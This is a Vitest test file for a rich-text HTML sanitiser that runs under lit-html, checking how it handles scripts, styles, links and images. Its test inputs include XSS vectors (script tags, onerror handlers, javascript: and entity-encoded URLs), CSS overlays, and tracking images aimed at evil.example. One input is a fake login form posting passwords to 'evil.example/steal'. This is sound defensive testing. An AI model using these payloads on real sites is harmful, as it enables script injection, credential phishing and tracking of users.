// @vitest-environment jsdom
import { html, render } from 'lit-html';
import { describe, expect, it } from 'vitest';
import {
  allowedStyles,
  plainText,
  richText,
  sanitizeHtml,
  textAsRich,
  type RichTextSources,
} from './richText.ts';

/**
 * The port counts as part of the address: a picture on the same host at port 9999 is expected to
 * be dropped, while a relative address is resolved against this one, port included.
 */
const SERVER = 'http://srv.example:8090';
/**
 * Differs from the server address in scheme, host and port and has a path of its own, so a picture
 * kept from here cannot have passed by matching the server.
 */
const FILES = 'https://files.example:4443/file';
const SOURCES: RichTextSources = {
  getServerUrl: () => SERVER,
  getFileServerUrl: () => FILES,
};

function clean(dirty: string, sources: RichTextSources = SOURCES): string {
  return sanitizeHtml(dirty, sources);
}

/**
 * Renders through lit-html, as a template of the app would, and returns the wrapper element, so a
 * test sees exactly what richText put inside it. The outer element is never attached to the
 * document.
 */
function shown(value: unknown, sources: RichTextSources = SOURCES): HTMLElement {
  const el = document.createElement('div');
  render(html`<div class="body">${richText(value, sources)}</div>`, el);
  return el.querySelector('.body') as HTMLElement;
}

describe('sanitizeHtml removes what could run', () => {
  it.each([
    ['a script element', '<p>a</p><script>window.__hit = 1</script>', 'script'],
    ['an event handler', '<img src="x.png" onerror="window.__hit = 1">', 'onerror'],
    ['an unquoted event handler', '<img src=x onerror=alert(1)>', 'onerror'],
    ['a handler on an svg', '<svg onload="alert(1)"><circle r="1"/></svg>', 'onload'],
    ['a javascript: link', '<a href="javascript:alert(1)">go</a>', 'javascript:'],
    ['a mixed-case javascript: link', '<a href="JaVaScRiPt:alert(1)">go</a>', 'javascript:'],
    [
      'an entity-encoded javascript: link',
      '<a href="&#106;avascript:alert(1)">go</a>',
      'avascript:',
    ],
    ['an iframe', '<iframe src="https://evil.example"></iframe>', 'iframe'],
  ])('removes %s', (_name, dirty, gone) => {
    // Only the dangerous part is looked for, so the markup around it may change freely.
    // Lower-casing the output lets one needle catch any spelling. The entity case searches for the
    // scheme without its first letter, since that letter arrives as a character reference and
    // could still be encoded in the output.
    expect(clean(dirty).toLowerCase()).not.toContain(gone);
  });
});

describe('sanitizeHtml keeps rich text inside its place', () => {
  it.each([
    // What restyles or covers the app.
    ['a style sheet', '<style>body{display:none}</style>正文', '正文'],
    ['a style sheet after text', '正文<style>*{color:red}</style>', '正文'],
    [
      'a full-screen overlay',
      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999">盖住</div>',
      '<div>盖住</div>',
    ],
    ['an absolute box', '<p style="position: absolute; top: 0">a</p>', '<p>a</p>'],
    ['a moved box', '<p style="transform:translateY(-200px)">a</p>', '<p>a</p>'],
    ['a huge negative margin', '<p style="margin-top:-9999px">a</p>', '<p>a</p>'],
    ['a huge margin', '<p style="margin: 0 0 0 5000px">a</p>', '<p>a</p>'],
    ['a huge font', '<span style="font-size:900px">a</span>', '<span>a</span>'],
    ['a negative indent', '<p style="text-indent:-999px">a</p>', '<p>a</p>'],
    [
      'a background picture',
      '<p style="background:url(https://evil.example/t.gif)">a</p>',
      '<p>a</p>',
    ],
    ['a colour that fetches', '<p style="color: url(https://evil.example/t)">a</p>', '<p>a</p>'],
    ['an escaped property', '<p style="posi\\tion:fixed">a</p>', '<p>a</p>'],
    ['a commented property', '<p style="posi/**/tion:fixed">a</p>', '<p>a</p>'],
    ['a width', '<p style="width:4000px;height:4000px">a</p>', '<p>a</p>'],
    [
      'an app class that positions',
      '<div class="dlg-mask" id="app" name="x">a</div>',
      '<div>a</div>',
    ],
    // Form controls: a password form that posts elsewhere.
    [
      'a password form',
      '<form action="https://evil.example/steal" method="post">请重新登录<input type="password" name="password"><button>登录</button></form>',
      '请重新登录',
    ],
    ['a selection list', '<select name="a"><option>甲</option></select>正文', '正文'],
    ['a text area', '<textarea>旧文字</textarea>正文', '正文'],
    // Pictures from elsewhere and other ways of fetching.
    ['an off-site picture', '<img src="https://evil.example/track.png">正文', '正文'],
    [
      'a picture of a look-alike host',
      '<img src="http://srv.example.evil.example:8090/a.png">x',
      'x',
    ],
    ['a picture on another port', '<img src="http://srv.example:9999/a.png">x', 'x'],
    ['an inline vector picture', '<img src="data:image/svg+xml;base64,PHN2Zz4=">x', 'x'],
    [
      'a picture set',
      '<img src="/p.png" srcset="https://evil.example/p.png 2x">',
      '<img src="http://srv.example:8090/p.png" alt="">',
    ],
    [
      'a table background',
      '<table background="https://evil.example/p.png"><tbody><tr><td>a</td></tr></tbody></table>',
      '<table><tbody><tr><td>a</td></tr></tbody></table>',
    ],
    [
      'a video',
      '<video src="https://evil.example/v.mp4" poster="https://evil.example/p.png"></video>x',
      'x',
    ],
    ['a picture element', '<picture><source srcset="https://evil.example/p.png"></picture>x', 'x'],
    ['an svg picture', '<svg><image href="https://evil.example/p.png"/></svg>x', 'x'],
    ['an object', '<object data="https://evil.example/x.swf"></object>x', 'x'],
    ['a base address', '<base href="https://evil.example/">x', 'x'],
    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">x', 'x'],
    ['a style link', '<link rel="stylesheet" href="https://evil.example/x.css">x', 'x'],
  ])('drops %s', (_name, dirty, expected) => {
    expect(clean(dirty)).toBe(expected);
  });

  it.each([
    ['text colour and weight', 'color: red; font-weight: bold', 'color: red; font-weight: bold;'],
    [
      'a mixed list',
      'COLOR:#333;position:fixed;text-align:center',
      'color: #333; text-align: center;',
    ],
    ['an indent of two characters', 'text-indent: 2em', 'text-indent: 2em;'],
    ['small spaces', 'margin: 0 auto; padding: 4px 8px', 'margin: 0 auto; padding: 4px 8px;'],
    ['an important flag', 'color: blue !important', 'color: blue;'],
    [
      'a Chinese font',
      'font-family: "微软雅黑", sans-serif',
      'font-family: "微软雅黑", sans-serif;',
    ],
    ['a rgb colour', 'background-color: rgb(255, 0, 0)', 'background-color: rgb(255, 0, 0);'],
  ])('keeps the harmless styles of %s', (_name, style, kept) => {
    // A quoted font name would end the style attribute early, so the quotes are written as
    // entities; the expected side needs the same because serialising an attribute escapes them
    // again. The kept styles come out normalised: COLOR:#333 turns into a lower-case name with a
    // blank after the colon and a closing semicolon, and an important flag is lost.
    expect(clean(`<span style="${style.replace(/"/g, '&quot;')}">a</span>`)).toBe(
      `<span style="${kept.replace(/"/g, '&quot;')}">a</span>`,
    );
  });

  it.each([
    ['position', 'position:fixed'],
    ['z-index', 'z-index:10'],
    ['a transform', 'transform:scale(10)'],
    ['a translate', 'translate: 10px'],
    ['inset', 'inset: 0'],
    ['a float', 'float:left'],
    ['a display', 'display:none'],
    ['an opacity', 'opacity:0'],
    ['a margin of 33px', 'margin-left: 33px'],
    ['an indent of 5em', 'text-indent: 5em'],
    ['a letter spacing of 1em', 'letter-spacing: 1em'],
    ['an expression', 'color: expression(alert(1))'],
    ['a variable', 'color: var(--x)'],
  ])('allows no %s', (_name, style) => {
    // Calls the style filter directly, where a refused declaration leaves an empty list. The sizes
    // complement the kept cases above: an indent of 2em passes and 5em does not, so a changed
    // limit must still fall between them.
    expect(allowedStyles(style)).toEqual([]);
  });

  it('keeps the markup that only shapes the text', () => {
    // The output equals the input except for the line break, which HTML serialises without a
    // slash. The tbody is written out because the parser would otherwise insert one and the two
    // texts would differ.
    expect(
      clean(
        '第一行<br/>第二行<p><b>粗</b> <i>斜</i> <u>下</u></p><ul><li>一</li></ul><table><tbody><tr><td colspan="2">格</td></tr></tbody></table>',
      ),
    ).toBe(
      '第一行<br>第二行<p><b>粗</b> <i>斜</i> <u>下</u></p><ul><li>一</li></ul><table><tbody><tr><td colspan="2">格</td></tr></tbody></table>',
    );
  });
});

describe('links and pictures of rich text', () => {
  it.each([
    ['an off-site link', 'https://a.example/x', 'https://a.example/x'],
    ['a link on the server', '/notice/1', 'http://srv.example:8090/notice/1'],
    [
      'a link into the app itself',
      'http://srv.example:8090/#open=register_win',
      'http://srv.example:8090/#open=register_win',
    ],
    ['a mail link', 'mailto:a@b.example', 'mailto:a@b.example'],
    ['a phone link', 'tel:13900000000', 'tel:13900000000'],
  ])('%s opens outside the app, without a way back to it', (_name, href, resolved) => {
    // The input already carries a target and a rel, so the case fails if these are only filled in
    // when absent. The link into the app's own address gets the same treatment: it opens in a new
    // window, and noopener keeps that window from reaching this one.
    expect(clean(`<a href="${href}" target="_self" rel="opener">链接</a>`)).toBe(
      `<a href="${resolved}" target="_blank" rel="noopener noreferrer">链接</a>`,
    );
  });

  it.each([
    ['a script address', 'javascript:alert(1)'],
    ['a data address', 'data:text/html,<script>alert(1)</script>'],
    ['a script address with blanks', ' javascript:alert(1)'],
    ['a vbscript address', 'vbscript:msgbox(1)'],
    ['a fragment of the app address', '#open=register_win'],
    ['an empty address', ''],
  ])('%s is no link at all', (_name, href) => {
    // The anchor and its text remain, but href and target both go, leaving nothing to follow. A
    // bare fragment is refused although the full server address with the same fragment is kept
    // above, because a bare one would act on the page the app is running in.
    expect(clean(`<a href="${href}" target="_top">链接</a>`)).toBe('<a>链接</a>');
  });

  it.each([
    ['on the server address, relative', '/safe/a.png', 'http://srv.example:8090/safe/a.png'],
    [
      'on the server address, absolute',
      'http://srv.example:8090/a.png',
      'http://srv.example:8090/a.png',
    ],
    [
      'on the file server',
      'https://files.example:4443/file/up/a.jpg',
      'https://files.example:4443/file/up/a.jpg',
    ],
    [
      'carried in the text',
      'data:image/png;base64,iVBORw0KGgo=',
      'data:image/png;base64,iVBORw0KGgo=',
    ],
  ])('a picture %s stays', (_name, src, kept) => {
    // An inline PNG stays while the inline SVG above is dropped, so the media type decides, not
    // the data scheme alone. The alt text has to survive too.
    expect(clean(`<img src="${src}" alt="图">`)).toBe(`<img src="${kept}" alt="图">`);
  });

  it('takes the server address the user stored, not only the built-in one', () => {
    const stored: RichTextSources = { ...SOURCES, getServerUrl: () => ' https://other.example ' };
    expect(
      clean(
        '<img src="https://other.example/a.png"><img src="http://srv.example:8090/b.png">',
        stored,
      ),
    ).toBe('<img src="https://other.example/a.png" alt="">');
  });

  it.each([
    [
      'keeps the description the author gave',
      '<img src="/a.png" alt="现场照片">',
      'alt="现场照片"',
    ],
    ['reads one without a description as decoration', '<img src="/a.png">', 'alt=""'],
  ])('a picture %s', (_name, dirty, alt) => {
    expect(clean(dirty)).toBe(`<img src="http://srv.example:8090/a.png" ${alt}>`);
  });
});

describe('richText in a template', () => {
  it('inserts the sanitised markup in the contained box, so line breaks take effect and nothing runs', () => {
    // Both the error handler and the script in the markup would write to this property; the cast
    // is needed because the window type does not declare it.
    const w = window as unknown as { __hit?: number };
    const body = shown(
      '一<br>二<img src="x" onerror="window.__hit = 1"><script>window.__hit=2</script>',
    );
    // The child selector demands that the box sits directly under the wrapper, with no element
    // between them.
    const box = body.querySelector(':scope > .rich-text') as HTMLElement;
    expect(box).not.toBeNull();
    expect(box.querySelectorAll('br')).toHaveLength(1);
    expect(box.querySelector('script')).toBeNull();
    expect(box.querySelector('img')?.hasAttribute('onerror')).toBe(false);
    expect(w.__hit).toBeUndefined();
  });

  it('leaves an element only its allowed styles', () => {
    const span = shown(
      '<span style="color: red; position: fixed; z-index: 99">红</span>',
    ).querySelector('span') as HTMLElement;
    // Reads the parsed style of the rendered element instead of its markup; an empty string means
    // that the property is not set.
    expect(span.style.color).toBe('red');
    expect(span.style.position).toBe('');
    expect(span.style.zIndex).toBe('');
  });

  // The %j placeholder prints the value as JSON, so null and the empty string stay distinct in the
  // test names.
  it.each([undefined, null, ''])('shows nothing for %j', (value) => {
    // lit-html leaves comment nodes as markers, so they are stripped before comparing. What
    // remains must be empty, which means that not even the surrounding box is rendered.
    expect(shown(value).innerHTML.replace(/<!--.*?-->/g, '')).toBe('');
  });

  it('shows a number as its text', () => {
    // Comparing textContent ignores the box and the markers, so only the text form of the number
    // counts.
    expect(shown(42).textContent).toBe('42');
  });
});

describe('taps on the pictures of rich text', () => {
  function tapped(markup: string): { el: HTMLElement; taps: [string[], number][] } {
    const el = document.createElement('div');
    const taps: [string[], number][] = [];
    render(html`${richText(markup, SOURCES, (list, i) => taps.push([list, i]))}`, el);
    return { el, taps };
  }

  it('a tap on any picture hears all of them in document order, as kept, and which was tapped', () => {
    const { el, taps } = tapped(
      `<p>a<img src="${FILES}/a.png?x=1&y=2"></p><img src="https://elsewhere.example/b.png">` +
        `<div><img src="${SERVER}/c.png"></div>`,
    );
    const pictures = el.querySelectorAll('img');
    expect(pictures).toHaveLength(2);
    pictures[1].click();
    expect(taps).toEqual([[[`${FILES}/a.png?x=1&y=2`, `${SERVER}/c.png`], 1]]);
  });

  it('a tap beside the pictures hears nothing, and without a listener the box is the plain one', () => {
    const { el, taps } = tapped('<p>文字</p><img src="/a.png">');
    el.querySelector('p')?.click();
    expect(taps).toEqual([]);
    expect(shown('<img src="/a.png">').querySelector('.rich-pictures')).toBeNull();
  });
});

describe('the text of rich text', () => {
  it.each([
    ['<p>进入<b>生产区域</b></p><p>戴安全帽</p>', '进入生产区域戴安全帽'],
    ['<img src=x onerror="window.__plain=1"><style>p{}</style>文字', '文字'],
    ['a &lt;b&gt; c', 'a <b> c'],
    [undefined, ''],
    ['', ''],
  ])('%j reads %j', (markup, read) => {
    expect(plainText(markup, SOURCES)).toBe(read);
    expect((window as { __plain?: number }).__plain).toBeUndefined();
  });
});

describe('a plain text as rich text', () => {
  it.each<[string, unknown, string]>([
    ['lines of both kinds', '一\r\n二\n三', '一<br>二<br>三'],
    ['markup typed in', '<b>粗</b> & "引"', '&lt;b&gt;粗&lt;/b&gt; &amp; &quot;引&quot;'],
    ['a lone carriage return kept', 'a\rb', 'a\rb'],
    ['nothing', undefined, ''],
  ])('%s', (_c, plain, markup) => {
    expect(textAsRich(plain)).toBe(markup);
  });
});
